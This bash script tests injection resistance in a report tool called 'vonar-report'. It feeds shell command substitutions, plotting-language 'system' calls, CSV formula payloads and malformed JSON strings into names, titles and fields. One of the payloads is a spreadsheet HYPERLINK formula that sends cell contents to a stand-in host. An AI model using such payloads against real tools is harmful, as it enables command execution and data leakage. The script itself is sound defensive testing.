#!/usr/bin/env bash
# The injection table of vonar-report: shell, plotting-language, CSV-formula
# and JSON-string payloads in every field and name it reads (the student's
# name and the lesson's in a recording's header, a recording's file name
# and its folder's, a chart's title, a trace's fields and file name, the
# strings of a report given to --combine). Run in a fresh folder: no file
# appears but the outputs named, no command runs, every text cell of the
# table is quoted and none starts a formula.
#
#   bash tests/report_injection_test.sh BUILD_DIR
set -uo pipefail
shopt -u patsub_replacement 2>/dev/null  # "&" in a replacement is itself

build_dir="$(cd "${1:?usage: report_injection_test.sh BUILD_DIR}" && pwd)"
here="$(cd "$(dirname "${BASH_SOURCE[0]}")" && pwd)"
report="$build_dir/vonar-report"
headless="$build_dir/vonar-headless"
work="$(mktemp -d)"
trap 'rm -rf "$work"' EXIT
failures=0
fail() { echo "report_injection_test: FAIL: $*" >&2; failures=$((failures + 1)); }

# Each payload would create a file named pwned-N if a shell, a plotting program or a
# spreadsheet's command ran it.
payloads=(
  '$(touch pwned-1)'
  '`touch pwned-2`'
  '; touch pwned-3 #'
  $'x\nsystem "touch pwned-4"'
  $'x\n!touch pwned-5'
  "'; system('touch pwned-6'); '"
  '#[0x41]#u#d## <b>bold</b> &amp; %s %n'
  '=HYPERLINK("http://example.invalid/?"&A1,"grades")'
  '+1'
  '-1+2'
  '@SUM(A1:A9)'
  $'\t=1+1'
  $'a"b\\c\u0001'
)

inputs="$work/inputs"
class="$inputs/class"
mkdir -p "$class" "$work/run"
lesson_tokens="Space Space n g"
lesson_sum="$(printf '%s\n' $lesson_tokens | cksum | cut -d' ' -f1)"
n=0
for payload in "${payloads[@]}"; do
  n=$((n + 1))
  one_line="${payload//$'\n'/ }"
  name="${payload//\//|}"  # a file name holds no slash
  # The payload as the student's name and the lesson's, in a file named
  # after it, in a folder named after it.
  folder="$class/$n-$name"
  mkdir -p "$folder"
  {
    echo "# vonar 2.5.0 recording, 2026-12-25 21:06:53 UTC"
    echo "# student: $one_line"
    echo "# lesson: $one_line, 4 tokens, checksum $lesson_sum"
    echo "$lesson_tokens"
    echo "# the student's part begins here"
    echo "]*50 t*36 [ [ idle:1150 S idle:50"
    echo '# end state {"ended": false}'
  } >"$folder/$name.txt"
done
# The payload as the very tokens of a recording.
for payload in "${payloads[@]}"; do printf '%s\n' "$payload"; done >"$class/tokens.txt"

# A trace with a payload in each field in turn, and one named after each.
"$headless" --script "$here/../examples/synchronise.txt" --trace "$inputs/good.csv" ||
  fail "vonar-headless could not make a trace"
columns=$(head -n 1 "$inputs/good.csv" | tr ',' '\n' | wc -l)
mkdir "$inputs/traces"
for field in $(seq 1 "$columns"); do
  for payload in '$(touch pwned-7)' 'trip:`touch pwned-8`' $'1\nsystem "touch pwned-9"'; do
    awk -F, -v OFS=, -v f="$field" -v p="$payload" 'NR == 3 { $f = p } { print }' \
      "$inputs/good.csv" >"$inputs/traces/field-$field-$RANDOM.csv"
  done
done
mkdir "$inputs/named"
n=0
for payload in "${payloads[@]}"; do
  n=$((n + 1))
  cp "$inputs/good.csv" "$inputs/named/$n-${payload//\//|}.csv"
done

# Reports made apart whose strings hold the payloads, JSON-escaped.
mkdir "$inputs/reports"
"$headless" --script "$here/../examples/synchronise.txt" --report "$inputs/good.json" ||
  fail "vonar-headless could not make a report"
n=0
for payload in "${payloads[@]}" $'nul\u0000inside'; do
  n=$((n + 1))
  json="$(printf '%s' "$payload" | od -An -tx1 -v | tr -s ' \n' ' ' | sed 's/^ //; s/ $//' |
    awk '{ for (i = 1; i <= NF; ++i) printf "\\u00%s", $i }')"
  [ "$payload" = $'nul\u0000inside' ] && json='nul\u0000inside'
  text="$(cat "$inputs/good.json")"
  text="${text/\"student\": null/\"student\": \"$json\"}"
  printf '%s\n' "${text/\"recorded\": null/\"recorded\": \"$json\"}" >"$inputs/reports/$n.json"
done

# What the work folder holds, the two lists themselves left out (the list a
# redirection creates may or may not be there when find looks).
listing() { find "$work" -mindepth 1 -not -path "$work/before" -not -path "$work/after" "$@" | sort; }
listing >"$work/before"
cd "$work/run" || exit 1
out="$work/run/out"
mkdir "$out"

# The class report over all of it.
"$report" class -o "$out/class.csv" -- "$class" 2>"$out/class.err"
[ $? -eq 1 ] || fail "the class report's status is not 1 (tokens.txt does not replay)"
"$report" class --combine -o "$out/combined.csv" -- "$inputs/reports" 2>"$out/combined.err" ||
  fail "--combine failed: $(head -n 3 "$out/combined.err")"

# Charts: a recording of each name with each payload as its title, the
# traces named after them, and the traces with a payload in a field.
n=0
for payload in "${payloads[@]}"; do
  n=$((n + 1))
  recording="$(ls -d "$class/$n-"*)/"
  recording="$(find "$recording" -name '*.txt')"
  "$report" chart --title "$payload" -- "$recording" "$out/chart-$n.png" 2>>"$out/chart.err" ||
    fail "the chart of recording $n: $(tail -n 1 "$out/chart.err")"
  "$report" chart -- "$(ls "$inputs/named/$n-"*)" "$out/trace-$n.svg" 2>>"$out/chart.err" ||
    fail "the chart of trace $n"
done
refused=0
for trace in "$inputs"/traces/*.csv; do
  "$report" chart -- "$trace" "$out/refused.png" 2>>"$out/refused.err"
  [ $? -eq 2 ] && refused=$((refused + 1))
done
[ "$refused" -eq $((columns * 3)) ] || fail "only $refused of $((columns * 3)) poisoned traces refused"
[ ! -e "$out/refused.png" ] || fail "a refused trace left a chart"

# Nothing but the outputs named.
cd "$work" || exit 1
listing -not -path "$out" -not -path "$out/*" >"$work/after"
if ! cmp -s "$work/before" "$work/after"; then
  fail "files appeared or went: $(diff "$work/before" "$work/after" | grep '^[<>]' | head -n 5)"
fi
for name in "$out"/*; do
  case "$(basename "$name")" in
    class.csv | combined.csv | *.err | chart-*.png | trace-*.svg) ;;
    *) fail "an output nobody named: $name" ;;
  esac
done
[ -z "$(find / -xdev -maxdepth 3 -name 'pwned-*' 2>/dev/null | head -n 1)" ] || fail "a payload ran"

# Every text cell quoted; no cell starts a formula.
for csv in "$out/class.csv" "$out/combined.csv"; do
  rows=$(wc -l <"$csv")
  [ "$rows" -ge 3 ] || fail "$csv has $rows lines"
  awk -F'\n' 'NR > 1' "$csv" | while IFS= read -r line; do
    # Split on commas outside quotes.
    printf '%s\n' "$line" | awk '{
      n = 0; cell = ""; quoted = 0
      for (i = 1; i <= length($0); ++i) {
        c = substr($0, i, 1)
        if (c == "\"") quoted = !quoted
        if (c == "," && !quoted) { print cell; cell = "" } else cell = cell c
      }
      print cell
    }' | while IFS= read -r cell; do
      case "$cell" in
        '' | [0-9]* | -[0-9]*) ;;                       # empty or a number
        \"\'[=+@-]* | \"\'$'\t'*) ;;                   # a defused formula
        \"[=+@-]* | \"$'\t'* | \"$'\r'*) echo "formula: $cell" ;;
        \"*\") ;;                                      # a quoted text
        *) echo "unquoted: $cell" ;;
      esac
    done
  done >"$work/cells"
  [ ! -s "$work/cells" ] || fail "$(basename "$csv"): $(head -n 3 "$work/cells")"
done
[ "$(wc -l <"$out/class.csv")" -eq $(( ${#payloads[@]} + 3 )) ] ||
  fail "the class table has $(wc -l <"$out/class.csv") lines, not one a recording, header and summary"
grep -q '"'"'"'=HYPERLINK(' "$out/class.csv" || fail "the formula name is not in the table, defused"
grep -q '"a""b\\c ' "$out/combined.csv" || fail "the JSON string with a quote and a backslash: $(grep 'a""' "$out/combined.csv")"
grep -q '"nul inside"' "$out/combined.csv" || fail "the JSON string with \\u0000"

[ "$failures" -eq 0 ] || exit 1
echo "report_injection_test: no payload ran, no file but the outputs"
